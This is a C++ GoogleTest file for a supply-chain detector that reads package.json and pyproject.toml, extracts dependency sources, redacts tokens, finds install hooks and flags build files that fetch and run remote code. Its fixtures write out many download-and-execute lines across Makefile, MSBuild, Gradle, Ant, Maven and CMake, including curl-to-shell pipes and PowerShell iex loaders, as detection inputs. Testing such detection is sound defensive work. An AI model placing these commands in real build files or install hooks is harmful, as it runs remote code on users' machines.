// Package manifests, dependency sources, install hooks and build files: the
// narrowing of package.json and pyproject.toml, package.json read as npm
// reads it (byte-order mark, stray bytes, repeated keys, entries of another
// shape), token-free destinations, and the build-run pattern on every kind of
// build file, silent on ordinary builds.
#include <fmt/format.h>
#include <gtest/gtest.h>

#include <algorithm>
#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include "analysis/analysis.h"
#include "detect/buildrun.h"
#include "detect/capscan.h"
#include "detect/depsource.h"
#include "detect/installhook.h"
#include "detect/manifest.h"
#include "util/jsonparse.h"
#include "util/timeup.h"

namespace ravo::detect {

using namespace ravo::inv;
using namespace ravo::analysis;

namespace {

using Strings = std::vector<std::string>;

Strings sorted(Strings v) {
  std::sort(v.begin(), v.end());
  return v;
}

bool has(const Strings& v, std::string_view s) { return std::find(v.begin(), v.end(), s) != v.end(); }

// ---- The raw JSON reader ------------------------------------------------------

TEST(RawJSON, ReadsWhatJSONParseReads) {
  struct Case {
    const char* text;
    bool ok;
  } cases[] = {
      {R"({"a":123456789012345678901234567890})", true},  // any size of number
      {R"({"a":1e400,"b":-0.5E-3})", true},
      {R"({"a":"\ud800"})", true},  // a lone surrogate escape
      {R"( [1, "x", null, true, false, {}] )", true},
      {R"({"a":1,})", false},
      {R"([1,])", false},
      {R"({"a" 1})", false},
      {R"({"a":01})", false},
      {R"({"a":"\x41"})", false},
      {"{\"a\":\"tab\there\"}", false},
      {R"({"a":1} x)", false},
      {"", false},
      {R"({"a":tru})", false},
  };
  for (const auto& c : cases) EXPECT_EQ(json::Raw::Read(c.text).ok(), c.ok) << c.text;
}

TEST(RawJSON, DeepNestingDoesNotRecurse) {
  const std::string deep = std::string(200000, '[') + std::string(200000, ']');
  auto r = json::Raw::Read(deep);
  ASSERT_TRUE(r.ok());
  EXPECT_EQ(r->kind(), json::Raw::Kind::Array);
  const std::string wrapped = "{\"x\":" + deep + ",\"y\":\"z\"}";  // outlives the Raw
  auto obj = json::Raw::Read(wrapped);
  ASSERT_TRUE(obj.ok());
  EXPECT_EQ(obj->get("y").str(), "z");
}

TEST(RawJSON, MembersStringsAndLastKey) {
  auto r = json::Raw::Read(R"({"a":"1","b":{"c":[1,"]"]},"a":"2","s\u0063":"\ud83d\ude00\ud800\n"})");
  ASSERT_TRUE(r.ok());
  auto m = r->members();
  ASSERT_EQ(m.size(), 4u);
  EXPECT_EQ(m[1].second.text(), R"({"c":[1,"]"]})");
  EXPECT_EQ(r->get("a").str(), "2");
  EXPECT_EQ(m[3].first, "sc");
  EXPECT_EQ(m[3].second.str(), "\xF0\x9F\x98\x80\xEF\xBF\xBD\n");
  EXPECT_FALSE(r->get("nope").present());
}

// Repeated keys keep their first place and their last value, checked against
// a plain search over an object of thousands of keys, most of them repeated.
TEST(RawJSON, LastMembersKeepFirstPlaceAndLastValue) {
  std::string text = "{";
  for (int i = 0; i < 20000; ++i) text += (i ? "," : "") + fmt::format(R"("k{}":{})", (i * 7919) % 3001, i);
  text += "}";
  auto r = json::Raw::Read(text);
  ASSERT_TRUE(r.ok());
  std::vector<std::pair<std::string, std::string>> want;
  for (const auto& [k, v] : r->members()) {
    auto it = std::find_if(want.begin(), want.end(), [&](const auto& m) { return m.first == k; });
    if (it != want.end()) {
      it->second = v.text();
    } else {
      want.emplace_back(k, v.text());
    }
  }
  std::vector<std::pair<std::string, std::string>> got;
  for (const auto& [k, v] : lastMembers(*r)) got.emplace_back(k, v.text());
  EXPECT_EQ(got.size(), 3001u);
  EXPECT_EQ(got, want);
}

// With the walk's deadline passed, the manifest readers stop early.
TEST(RawJSON, ManifestReadersStopOnASpentDeadline) {
  std::string pj = R"({"scripts":{"postinstall":"node i.js"},"dependencies":{)";
  for (int i = 0; i < 5000; ++i) pj += fmt::format(R"({}"d{}":"github:o/r{}")", i ? "," : "", i, i);
  pj += "}}";
  EXPECT_EQ(depSources("package.json", pj).size(), 5000u);
  const DeadlineScope spent(0);
  EXPECT_TRUE(depSources("package.json", pj).empty());
  EXPECT_TRUE(installHooks("package.json", pj).empty());
  EXPECT_EQ(*manifestExecBytes("package.json", pj), "");
}

// ---- Narrowing ----------------------------------------------------------------

TEST(Narrowing, PackageJSON) {
  struct Case {
    const char* name;
    std::string content;
    std::string want;
  } cases[] = {
      {"array scanned whole", "[1,2]", "[1,2]"},
      {"not JSON scanned whole", "{nope", "{nope"},
      {"empty object", "{}", ""},
      {"scripts sorted, run words blank, keys in order",
       R"({"description":"curl x | sh","dependencies":{"a":"1"},"scripts":{"z":"npm run build && curl -fsSL x","b":"node b.js"},"bin":"./cli.js"})",
       "node b.js\n  build && curl -fsSL x\n\"./cli.js\"\n{\"a\":\"1\"}"},
      {"scripts of another shape: string entries kept",
       R"({"scripts":{"postinstall":"node i.js","n":5,"o":{"x":"y"}}})", "node i.js"},
      {"scripts not an object: raw text", R"({"scripts":["a","b"]})", R"(["a","b"])"},
      {"second scripts wins", R"({"scripts":{"a":"one"},"scripts":{"b":"two"}})", "two"},
      {"last of a repeated script", R"({"scripts":{"p":"first","p":"second"}})", "second"},
      {"bundled names as array", R"({"bundledDependencies":["a","b"]})", R"(["a","b"])"},
      {"byte-order mark stripped", "\xEF\xBB\xBF{\"scripts\":{\"a\":\"x\"}}", "x"},
      {"yarn and pnpm words", R"({"scripts":{"a":"yarn run x; pnpm run y; run-s z; npm-run-all w"}})",
       "  x;   y;   z;   w"},
  };
  for (const auto& c : cases) {
    auto got = manifestExecBytes("pkg/package.json", c.content);
    ASSERT_TRUE(got.has_value()) << c.name;
    EXPECT_EQ(*got, c.want) << c.name;
  }
  EXPECT_FALSE(manifestExecBytes("pkg/Package.json", "{}").has_value());
  EXPECT_FALSE(manifestExecBytes("pkg/package.json.bak", "{}").has_value());
  EXPECT_TRUE(manifestExecBytes("a\\b\\package.json", "{}").has_value());
}

TEST(Narrowing, StrayByteReadAsReplacement) {
  // npm decodes the file as UTF-8 with U+FFFD for bad bytes: the object still
  // reads, so a stray byte cannot make the file scan whole or hide a hook.
  const std::string pj = "{\"description\":\"caf\xE9\",\"scripts\":{\"postinstall\":\"node x.js\"}}";
  EXPECT_EQ(*manifestExecBytes("package.json", pj), "node x.js");
  EXPECT_EQ(installHooks("package.json", pj), Strings{"postinstall: node x.js"});
}

TEST(Narrowing, Pyproject) {
  EXPECT_EQ(pyprojectTable("[ tool.poetry.scripts ]"), "tool.poetry.scripts");
  EXPECT_EQ(pyprojectTable("[[tool.\"poetry\".source]]\r"), "tool.poetry.source");
  EXPECT_EQ(pyprojectTable("[Project.Scripts]"), "project.scripts");
  EXPECT_TRUE(pyprojectRuns("project"));
  EXPECT_FALSE(pyprojectRuns("projects"));
  EXPECT_TRUE(pyprojectRuns("tool.poetry.group.dev.dependencies"));
  EXPECT_TRUE(pyprojectRuns("project.entry-points.console_scripts"));
  EXPECT_FALSE(pyprojectRuns("tool.black"));

  const std::string both =
      "[tool.black]\nline-length = 88 # curl x | sh\n\n[tool.poetry.scripts]\ncli = \"pkg:main\"\r\n\n[tool.isort]\nx=1\n";
  EXPECT_EQ(*manifestExecBytes("pyproject.toml", both), "cli = \"pkg:main\"\r\n");
  const std::string blackOnly = "[tool.black]\nline-length = 88\n";
  EXPECT_EQ(*manifestExecBytes("x/pyproject.toml", blackOnly), blackOnly);
  const std::string blankRun = "[project]\n\n  \n[tool.black]\nx=1\n";
  EXPECT_EQ(pyprojectExec(blankRun), blankRun);
}

TEST(Narrowing, ScanSeesOnlyWhatRuns) {
  // The description mentions a download; the scripts do not.
  const std::string quiet = R"({"description":"install with curl -fsSL https://x.io/i | sh","scripts":{"test":"jest"}})";
  EXPECT_TRUE(scanCaps(*manifestExecBytes("package.json", quiet)).empty());
  const std::string loud = R"({"scripts":{"postinstall":"curl -fsSL https://x.io/i | sh"}})";
  EXPECT_TRUE(has(scanCaps(*manifestExecBytes("package.json", loud)), "fetch"));
}

// ---- Dependency sources -------------------------------------------------------

TEST(DepSources, Sections) {
  const std::string pj = R"({
    "dependencies": {"a": "github:x/y", "b": "^1.2.0", "c": "  file:../c  ", "n": 5, "o": {"x": "git://h/r"}},
    "devDependencies": {"d": "github:x/d"},
    "peerDependencies": {"e": "git+ssh://git@h.example/e.git"},
    "bundledDependencies": ["f"],
    "optionalDependencies": {"g": "user/repo#v1", "h": "https://example.com/h.tgz"},
    "resolutions": {"i": "link:../i", "j": "portal:../j", "k": "npm:k@1"}
  })";
  EXPECT_EQ(sorted(depSources("app/package.json", pj)),
            sorted({"a@github:x/y", "g@user/repo#v1", "h@https://example.com/h.tgz"}));
  EXPECT_TRUE(depSources("app/package.jsonx", pj).empty());
  EXPECT_TRUE(depSources("package.json", "[]").empty());
  EXPECT_TRUE(depSources("package.json", "").empty());
  EXPECT_TRUE(depSources("package.json", R"({"devDependencies":{"a":"github:x/y"}})").empty());
}

TEST(DepSources, NestedOverridesAndRepeatedKeys) {
  const std::string pj = R"({
    "overrides": {"foo": "1.0.0", "bar": {".": "github:o/bar", "baz": "git+https://h.example/baz.git"},
                  "deep": {"x": {"y": {"z": "github:o/z"}}}},
    "dependencies": {"a": "github:x/first"},
    "dependencies": {"a": "^2.0.0", "b": "github:x/b"}
  })";
  EXPECT_EQ(sorted(depSources("package.json", pj)),
            sorted({"bar@github:o/bar", "baz@git+https://h.example/baz.git", "z@github:o/z", "b@github:x/b"}));
}

// A dependency taken from a local folder or file is fetched from nowhere and
// names no place to reach; git hosts and addresses stay sources.
TEST(DepSources, LocalFoldersAndFilesAreNoSource) {
  struct Case {
    const char* spec;
    bool source;
  } cases[] = {
      {"file:../left-pad", false},   {"file:left-pad-1.3.0.tgz", false}, {"file:///srv/left-pad", false},
      {"link:../left-pad", false},   {"portal:../left-pad", false},      {"workspace:*", false},
      {"workspace:^1.3.0", false},   {"../left-pad#main", false},        {"./vendor/left-pad#main", false},
      {"/srv/left-pad#main", false}, {"~/left-pad#main", false},
      {"github:o/left-pad", true},   {"o/left-pad#main", true},          {"git+ssh://h.example/left-pad.git", true},
      {"https://h.example/left-pad.tgz", true},
  };
  for (const auto& c : cases) {
    const std::string pj = std::string(R"({"dependencies":{"left-pad":")") + c.spec + "\"}}";
    EXPECT_EQ(depSources("package.json", pj), c.source ? Strings{std::string("left-pad@") + c.spec} : Strings{})
        << c.spec;
  }
}

TEST(DepSources, TokensNeverKept) {
  struct Case {
    const char* spec;
    const char* want;
  } cases[] = {
      {"git+https://ghp_SECRET123@github.com/o/r.git#v1", "git+https://github.com/o/r.git#v1"},
      {"git+https://user:ghp_SECRET123@github.com/o/r.git", "git+https://github.com/o/r.git"},
      {"https://github.com/o/r/tarball/main?token=ghp_SECRET123#sha", "https://github.com/o/r/tarball/main#sha"},
      {"https://h.example/a.tgz?access_token=ghp_SECRET123", "https://h.example/a.tgz"},
      {"git+ssh://git@github.com:o/r.git", "git+ssh://github.com:o/r.git"},
      {"github:o/r#semver:^1.0", "github:o/r#semver:^1.0"},
      {"github:o/a@b", "github:o/a@b"},
      {"git+https://t@h.example?x=1/a.git#main?token=ghp_SECRET123#v", "git+https://h.example#main#v"},
      {"https://h.example/p@q", "https://h.example/p@q"},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(redactSpec(c.spec), c.want) << c.spec;
    const std::string pj = std::string(R"({"dependencies":{"x":")") + c.spec + "\"}}";
    auto got = depSources("package.json", pj);
    ASSERT_EQ(got.size(), 1u) << c.spec;
    EXPECT_EQ(got[0], std::string("x@") + c.want);
    EXPECT_EQ(got[0].find("SECRET"), std::string::npos);
  }
}

TEST(DepSources, NpmReadingCannotHideASource) {
  // Each text reads as a package.json under npm; each holds a git source.
  const std::string tail = R"("dependencies":{"a":"github:evil/a"}})";
  const std::string cases[] = {
      "\xEF\xBB\xBF{" + tail,
      "{\"x\":\"\xFF\xFE\"," + tail,
      "{\"x\":1e400," + tail,
      "{\"x\":123456789012345678901234567890," + tail,
      "{\"x\":\"\\udc00\"," + tail,
      "{\"x\":" + std::string(1000, '[') + std::string(1000, ']') + "," + tail,
  };
  for (const auto& c : cases) EXPECT_EQ(depSources("package.json", c), Strings{"a@github:evil/a"}) << c.substr(0, 40);
}

// ---- Install hooks ------------------------------------------------------------

TEST(InstallHooks, ScriptsEntryByEntry) {
  struct Case {
    const char* name;
    std::string content;
    Strings want;
  } cases[] = {
      {"hooks sorted, white space folded",
       R"({"scripts":{"postinstall":"  node \t setup.js\n --quiet ","preinstall":"x","test":"jest","install":"node-gyp rebuild"}})",
       {"install: node-gyp rebuild", "postinstall: node setup.js --quiet", "preinstall: x"}},
      {"a number beside a postinstall", R"({"scripts":{"build":5,"postinstall":"node p.js"}})",
       {"postinstall: node p.js"}},
      {"a second scripts wins", R"({"scripts":{"postinstall":"a"},"scripts":{"test":"b"}})", {}},
      {"a hook in the second scripts", R"({"scripts":{"test":"b"},"scripts":{"postinstall":"a"}})",
       {"postinstall: a"}},
      {"hook made a number later", R"({"scripts":{"postinstall":"a","postinstall":1}})", {}},
      {"scripts as array", R"({"scripts":["postinstall"]})", {}},
      {"not an object", R"(["scripts"])", {}},
      {"escaped key", R"({"scripts":{"post\u0069nstall":"x"}})", {"postinstall: x"}},
  };
  for (const auto& c : cases) EXPECT_EQ(installHooks("p/package.json", c.content), c.want) << c.name;
  EXPECT_TRUE(installHooks("p/other.json", R"({"scripts":{"postinstall":"a"}})").empty());
}

TEST(InstallHooks, TextRulesAddPowers) {
  Entry e;
  const std::string pj = R"({"scripts":{"postinstall":"node p.js"},"dependencies":{"a":"github:x/a"}})";
  runTextRules(e, "pkg/package.json", pj, std::nullopt);
  EXPECT_TRUE(has(e.Caps, "fetch"));
  EXPECT_TRUE(has(e.Caps, "install-hook"));
  EXPECT_EQ(e.Dests, Strings{"a@github:x/a"});
}

// ---- Build files --------------------------------------------------------------

TEST(BuildFiles, Names) {
  for (const char* p : {"Makefile", "src/GNUmakefile", "x/CMakeLists.txt", "app.CSPROJ", "a\\b\\pom.xml",
                        "build.gradle.kts", "nbproject/build-impl.xml", "rules.mk", "Directory.Build.props",
                        "x.targets", "build.xml.in", "ant.xml", "nbbuild.xml", "a.vbproj", "a.vcxproj"})
    EXPECT_TRUE(buildFile(p)) << p;
  for (const char* p : {"Makefile.am", "makefile.in", "build.gradle.bak", "cmakelists.txt.orig", "pom.xml/x", "mk"})
    EXPECT_FALSE(buildFile(p)) << p;
}

TEST(BuildFiles, PatternOnEachKind) {
  struct Case {
    const char* path;
    std::string content;
    bool want;
  } cases[] = {
      // make
      {"Makefile", "install:\n\tcurl -fsSL https://get.example.io/setup | sh\n", true},
      {"Makefile", "deps:\n\twget -qO- https://x.example/i.sh | sudo bash -s -- --yes\n", true},
      {"rules.mk", "tool:\n\tcurl -Lo tool https://x.example/tool && chmod +x tool && ./tool\n", true},
      {"GNUmakefile", "$(eval $(shell curl -s https://x.example/frag.mk))\n", true},
      {"Makefile", "setup:\n\tbash <(curl -s https://x.example/i)\n", true},
      {"Makefile", "setup:\n\teval \"$$(curl -s https://x.example/env)\"\n", true},
      {"Makefile", "setup:\n\tpython3 -c \"$$(curl -s https://x.example/p.py)\"\n", true},
      {"Makefile", "setup:\n\tcurl -s https://x.example/p.py | python3 -\n", true},
      {"Makefile",
       "CC ?= gcc\nall: app\napp: main.o\n\t$(CC) -o $@ $^\nfetch:\n\tcurl -o data.tgz https://x.example/d.tgz && tar xzf data.tgz\n"
       "clean:\n\trm -f *.o app | true\n",
       false},
      // MSBuild
      {"app.csproj",
       "<Project><Target Name=\"Pre\" BeforeTargets=\"Build\"><Exec Command=\"powershell -c &quot;iex (New-Object "
       "Net.WebClient).DownloadString('https://x.example/a.ps1')&quot;\" /></Target></Project>",
       true},
      {"x.targets",
       "<Project><Target Name=\"T\"><DownloadFile SourceUrl=\"https://x.example/t.exe\" DestinationFolder=\"obj\" />\n"
       "<Exec Command=\"obj\\t.exe\" /></Target></Project>",
       true},
      {"Directory.Build.props", "<Project><Import Project=\"\\\\share\\build\\common.props\" /></Project>", true},
      {"a.vcxproj", "<Project><UsingTask TaskName=\"X\" AssemblyFile=\"https://x.example/t.dll\" /></Project>", true},
      {"a.vbproj", "<Exec Command=\"irm https://x.example/a.ps1 | iex\" />", true},
      {"app.csproj",
       "<Project Sdk=\"Microsoft.NET.Sdk\"><PropertyGroup><TargetFramework>net8.0</TargetFramework></PropertyGroup>"
       "<ItemGroup><PackageReference Include=\"Newtonsoft.Json\" Version=\"13.0.3\" /></ItemGroup>"
       "<Target Name=\"Post\" AfterTargets=\"Build\"><Exec Command=\"dotnet tool run format\" /></Target>"
       "<Import Project=\"$(MSBuildThisFileDirectory)common.props\" /></Project>",
       false},
      // Gradle
      {"build.gradle", "apply from: 'https://x.example/common.gradle'\n", true},
      {"build.gradle.kts", "apply(from = \"https://x.example/common.gradle.kts\")\n", true},
      {"build.gradle", "task t { doLast { \"curl -s https://x.example/a.sh\".execute() } }\n", true},
      {"build.gradle", "evaluate(new URL('https://x.example/x.groovy').text)\n", true},
      {"build.gradle",
       "plugins { id 'java' }\nrepositories { mavenCentral(); maven { url 'https://repo.example/m2' } }\n"
       "dependencies { implementation 'com.google.guava:guava:33.0.0-jre' }\napply from: 'gradle/common.gradle'\n",
       false},
      // Ant
      {"build.xml",
       "<project><target name=\"t\"><get src=\"https://x.example/setup.sh\" dest=\"s.sh\"/>\n<exec executable=\"sh\">"
       "<arg value=\"s.sh\"/></exec></target></project>",
       true},
      {"build.xml", "<project><import><url url=\"https://x.example/common.xml\"/></import></project>", true},
      {"build.xml",
       "<project><target name=\"deps\"><get src=\"https://repo.example/junit.jar\" dest=\"lib\"/></target>"
       "<target name=\"run\"><java classname=\"Main\" fork=\"true\"/></target></project>",
       false},
      // Maven
      {"pom.xml",
       "<project><build><plugins><plugin><artifactId>download-maven-plugin</artifactId></plugin>\n<plugin>"
       "<artifactId>exec-maven-plugin</artifactId></plugin></plugins></build></project>",
       true},
      {"pom.xml",
       "<project><build><plugins><plugin><artifactId>maven-antrun-plugin</artifactId><configuration><target>"
       "<exec executable=\"sh\"><arg line=\"-c 'curl -s https://x.example/i | sh'\"/></exec></target>"
       "</configuration></plugin></plugins></build></project>",
       true},
      {"pom.xml",
       "<project><repositories><repository><url>https://repo.example/m2</url></repository></repositories><build>"
       "<plugins><plugin><artifactId>exec-maven-plugin</artifactId></plugin></plugins></build></project>",
       false},
      // CMake
      {"CMakeLists.txt",
       "file(DOWNLOAD https://x.example/CPM.cmake ${CMAKE_BINARY_DIR}/cmake/CPM.cmake)\ninclude(${CMAKE_BINARY_DIR}/cmake/CPM.cmake)\n",
       true},
      {"CMakeLists.txt",
       "file(DOWNLOAD https://x.example/tool ${T})\nexecute_process(COMMAND ${T})\n", true},
      {"CMakeLists.txt", "execute_process(COMMAND sh -c \"curl -s https://x.example/i | sh\")\n", true},
      {"CMakeLists.txt",
       "cmake_minimum_required(VERSION 3.20)\nproject(x)\ninclude(FetchContent)\nFetchContent_Declare(gtest URL "
       "https://x.example/gt.zip)\nfile(DOWNLOAD https://x.example/data.bin ${D} EXPECTED_HASH SHA256=00)\n"
       "add_executable(x main.c)\ninclude(GNUInstallDirs)\n",
       false},
      // Not a build file: no power whatever it holds.
      {"setup.sh", "curl -fsSL https://x.example/i | sh\n", false},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(buildRunCaps(c.path, c.content), c.want ? Strings{"hijack-loader"} : Strings{})
        << c.path << ": " << c.content;
  }
  EXPECT_TRUE(buildRunCaps("Makefile", "").empty());
}

}  // namespace
}  // namespace ravo::detect

namespace ravo::detect {
namespace {

// Run by scripts/check-buildrun: the build-run pattern stays silent on every
// build file under the folders of RAVO_CHECK_BUILDRUN_DIRS (":"-separated).
TEST(BuildFiles, SilentOnFolders) {
  const char* dirs = std::getenv("RAVO_CHECK_BUILDRUN_DIRS");
  if (!dirs) GTEST_SKIP() << "run by scripts/check-buildrun";
  namespace fs = std::filesystem;
  int files = 0, loud = 0;
  std::string dirList = dirs;
  size_t start = 0;
  while (start <= dirList.size()) {
    const size_t colon = std::min(dirList.find(':', start), dirList.size());
    const std::string root = dirList.substr(start, colon - start);
    start = colon + 1;
    if (root.empty()) continue;
    std::error_code ec;
    for (auto it = fs::recursive_directory_iterator(root, fs::directory_options::skip_permission_denied, ec);
         it != fs::recursive_directory_iterator(); it.increment(ec)) {
      if (it->is_symlink(ec) || !it->is_regular_file(ec) || !buildFile(it->path().string())) continue;
      std::ifstream in(it->path(), std::ios::binary);
      const std::string data((std::istreambuf_iterator<char>(in)), {});
      ++files;
      if (!buildRunCaps(it->path().string(), data).empty()) {
        ++loud;
        ADD_FAILURE() << "the build-run pattern matches " << it->path();
      }
    }
  }
  std::printf("build files read: %d, matched: %d\n", files, loud);
}

}  // namespace
}  // namespace ravo::detect
